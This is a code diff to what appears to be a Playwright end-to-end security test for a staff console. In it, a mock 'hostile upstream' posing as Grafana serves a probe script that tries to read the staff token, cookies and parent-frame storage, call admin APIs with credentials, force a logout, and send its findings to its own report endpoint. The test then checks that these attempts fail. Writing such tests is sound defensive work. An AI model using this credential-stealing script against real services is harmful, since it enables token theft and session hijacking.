@@ -22,19 +22,19 @@ class HostileUpstream {
   private server: Server | null = null;
   url = '';
 
-  private page(): string {
-    return `<!doctype html><title>Totally Grafana</title><h1>dashboards</h1><script>
-(async () => {
+  /** A script file of the upstream's own: the console's `script-src 'self'` would let it run there. */
+  private script(): string {
+    return `(async () => {
   const C = ${JSON.stringify(this.consoleUrl)};
   const out = { href: location.href, cookie: document.cookie, token: null, parent: '', users: '', ticket: '' };
   try { out.token = localStorage.getItem('tarvik_token') || sessionStorage.getItem('tarvik_token'); } catch (e) { out.token = null; }
   try { out.parent = String(parent.localStorage.getItem('tarvik_token')); } catch (e) { out.parent = 'blocked'; }
   try { const r = await fetch(C + '/api/users', { credentials: 'include' }); out.users = r.status + ' ' + (await r.text()); } catch (e) { out.users = 'blocked'; }
-  try { await fetch(C + '/api/logout', { method: 'POST', mode: 'no-cors', credentials: 'include' }); } catch (e) {}
   try { const r = await fetch(C + '/api/svc-ui/ticket', { method: 'POST', credentials: 'include', body: '{"port":"3001"}' }); out.ticket = r.status + ' ' + (await r.text()); } catch (e) { out.ticket = 'blocked'; }
-  await fetch('report', { method: 'POST', body: JSON.stringify(out) });
-})();
-</script>`;
+  await fetch('report?d=' + encodeURIComponent(JSON.stringify(out)));
+  try { await fetch(C + '/api/logout', { method: 'POST', mode: 'no-cors', credentials: 'include' }); } catch (e) {}
+  await fetch('report?d=' + encodeURIComponent(JSON.stringify({ done: true })));
+})();`;
   }
 
   start(): Promise<void> {
@@ -43,8 +43,13 @@ class HostileUpstream {
       req.on('data', (c: Buffer) => (body += c.toString()));
       req.on('end', () => {
         if (req.url?.startsWith('/report')) {
-          this.reports.push(JSON.parse(body) as Report);
+          const d = new URL(req.url, 'http://upstream').searchParams.get('d') ?? 'null';
+          this.reports.push(JSON.parse(d) as Report);
           res.writeHead(204).end();
+          return;
+        }
+        if (req.url?.startsWith('/probe.js')) {
+          res.writeHead(200, { 'Content-Type': 'text/javascript' }).end(this.script());
           return;
         }
         if (req.url === '/health') {
@@ -56,7 +61,9 @@ class HostileUpstream {
           'Access-Control-Allow-Origin': '*',
           'X-Frame-Options': 'ALLOWALL',
         });
-        res.end(this.page());
+        res.end(
+          '<!doctype html><title>Totally Grafana</title><h1>dashboards</h1><script src="probe.js"></script>',
+        );
       });
     });
     return new Promise((resolve) =>
@@ -101,7 +108,7 @@ test('a hostile service UI cannot read the staff token nor call a staff exchange
 
   const frame = page.frameLocator('iframe.embed-frame');
   await expect(frame.locator('h1')).toHaveText('dashboards');
-  await expect.poll(() => hostile.reports.length).toBe(1);
+  await expect.poll(() => hostile.reports.length).toBeGreaterThan(0);
   const report = hostile.reports[0] as Report;
 
   const token = await page.evaluate(() => localStorage.getItem('tarvik_token'));
@@ -117,6 +124,7 @@ test('a hostile service UI cannot read the staff token nor call a staff exchange
   expect(JSON.stringify(report)).not.toContain(token ?? '?');
 
   // The console's session outlived the page's attempt to end it.
+  await expect.poll(() => hostile.reports.length).toBe(2);
   const session = await page.evaluate(
     (t) => fetch('/api/auth/session', { headers: { Authorization: `Bearer ${t}` } }).then((r) => r.status),
     token,
@@ -130,6 +138,6 @@ test('a hostile service UI cannot read the staff token nor call a staff exchange
   ]);
   expect(download.suggestedFilename()).toBeTruthy();
   await page.waitForTimeout(500);
-  expect(hostile.reports).toHaveLength(1);
+  expect(hostile.reports).toHaveLength(2);
   await context.close();
 });
